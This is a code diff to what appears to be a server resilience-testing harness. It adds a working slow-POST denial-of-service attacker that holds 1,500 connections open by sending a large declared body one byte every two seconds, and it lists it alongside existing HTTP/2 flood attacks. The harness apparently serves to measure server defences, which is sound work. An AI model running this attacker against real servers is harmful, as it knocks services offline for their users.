@@ -51,6 +51,10 @@ BIG_SIZE = 5 * 1024 * 1024
 TRICKLE_RATE = 10 * 1024
 TRICKLE_STEP = 0.25
 UPLOAD_BLOCK = bytes((i * 7 + 3) & 0xFF for i in range(65536))
+# A slow POST: a counted body of SLOW_POST_SIZE, UPLOAD_BLOCK of it at once,
+# then a byte every SLOW_POST_STEP seconds.
+SLOW_POST_SIZE = 10 * 1024 * 1024
+SLOW_POST_STEP = 2.0
 LEGIT_TIMEOUT = 10.0
 NGINX_PORT = 8000
 NGINX_TLS_PORT = 8443
@@ -109,6 +113,8 @@ ROWS = {
                  ["h2window", "--clients", "4", "--hold", "35"], {}),
     "h2streams": ("HTTP/2 stream flood: 2,000 POST streams a connection whose bodies never come, "
                   "8 connections at a time", ["h2streams", "--clients", "8"], {}),
+    "slowpost": ("1,500 clients send 64 KiB of a 10 MiB body, then a byte every 2 s",
+                 ["slowpost", "--clients", "1500"], {}),
 }
 # The HTTP/2 attackers, and the path each asks for.
 H2_ATTACKS = {
@@ -335,6 +341,80 @@ def hold_connections(port, count, flag, request=None, rcvbuf=0, hold_max=None, d
     return stats
 
 
+def slow_posts(port, count, flag):
+    """Keeps count connections each posting a counted body slowly (see
+    SLOW_POST_SIZE); one the server answers or ends is replaced at once."""
+    first = (b"POST /upload HTTP/1.1\r\nHost: attack\r\nContent-Length: %d\r\n\r\n" %
+             SLOW_POST_SIZE) + UPLOAD_BLOCK
+    poller = select.poll()
+    socks = {}  # fd -> [socket, bytes still to send at once, next drip]
+    stats = {"opened": 0, "ended": 0, "answered": 0}
+    ended_mask = select.POLLHUP | select.POLLERR | select.POLLRDHUP
+
+    def open_one():
+        s = connect_nonblocking(port)
+        if s is None:
+            return False
+        socks[s.fileno()] = [s, first, 0.0]
+        poller.register(s, ended_mask | select.POLLIN | select.POLLOUT)
+        stats["opened"] += 1
+        return True
+
+    def end(fd, s):
+        poller.unregister(fd)
+        del socks[fd]
+        s.close()
+        stats["ended"] += 1
+
+    last_report = time.monotonic()
+    while not flag.is_set():
+        for _ in range(min(500, count - len(socks))):
+            if not open_one():
+                break
+        for fd, ev in poller.poll(100):
+            entry = socks.get(fd)
+            if entry is None:
+                continue
+            s = entry[0]
+            if ev & select.POLLIN:
+                try:
+                    if s.recv(65536):
+                        stats["answered"] += 1  # a 408 or 413: it ends
+                except OSError:
+                    pass
+                end(fd, s)
+            elif ev & ended_mask:
+                end(fd, s)
+            elif ev & select.POLLOUT and entry[1]:
+                try:
+                    entry[1] = entry[1][s.send(entry[1]):]
+                except BlockingIOError:
+                    pass
+                except OSError:
+                    end(fd, s)
+                    continue
+                if not entry[1]:
+                    entry[2] = time.monotonic() + SLOW_POST_STEP
+                    poller.modify(fd, ended_mask | select.POLLIN)
+        now = time.monotonic()
+        for fd, entry in list(socks.items()):
+            if not entry[1] and now >= entry[2]:
+                entry[2] = now + SLOW_POST_STEP
+                try:
+                    entry[0].send(b"x")
+                except BlockingIOError:
+                    pass
+                except OSError:
+                    end(fd, entry[0])
+        if now - last_report > 5:
+            last_report = now
+            print("attacker: %d open, %d opened, %d ended, %d answered" %
+                  (len(socks), stats["opened"], stats["ended"], stats["answered"]),
+                  file=sys.stderr, flush=True)
+    stats["open_at_end"] = len(socks)
+    return stats
+
+
 def chunked_uploads(port, clients, mib, flag):
     stats = {"uploads": 0, "intact": 0, "failed": 0}
     lock = threading.Lock()
@@ -450,6 +530,8 @@ def cmd_attacker(a):
         stats = steady_load(a.port, a.rate, flag)
     elif a.kind == "idle":
         stats = hold_connections(a.port, a.clients, flag)
+    elif a.kind == "slowpost":
+        stats = slow_posts(a.port, a.clients, flag)
     else:
         stats = chunked_uploads(a.port, a.clients, a.mib, flag)
     print(json.dumps(stats), flush=True)
@@ -834,7 +916,8 @@ def main():
     b.add_argument("--processes", type=int, default=4)
 
     at = sub.add_parser("attacker")
-    at.add_argument("kind", choices=("slow", "idle", "chunked", "trickle", "load", *H2_ATTACKS))
+    at.add_argument("kind", choices=("slow", "idle", "chunked", "trickle", "load", "slowpost",
+                                     *H2_ATTACKS))
     at.add_argument("--rate", type=float, default=100)
     at.add_argument("--clients", type=int, default=0)
     at.add_argument("--mib", type=int, default=60)
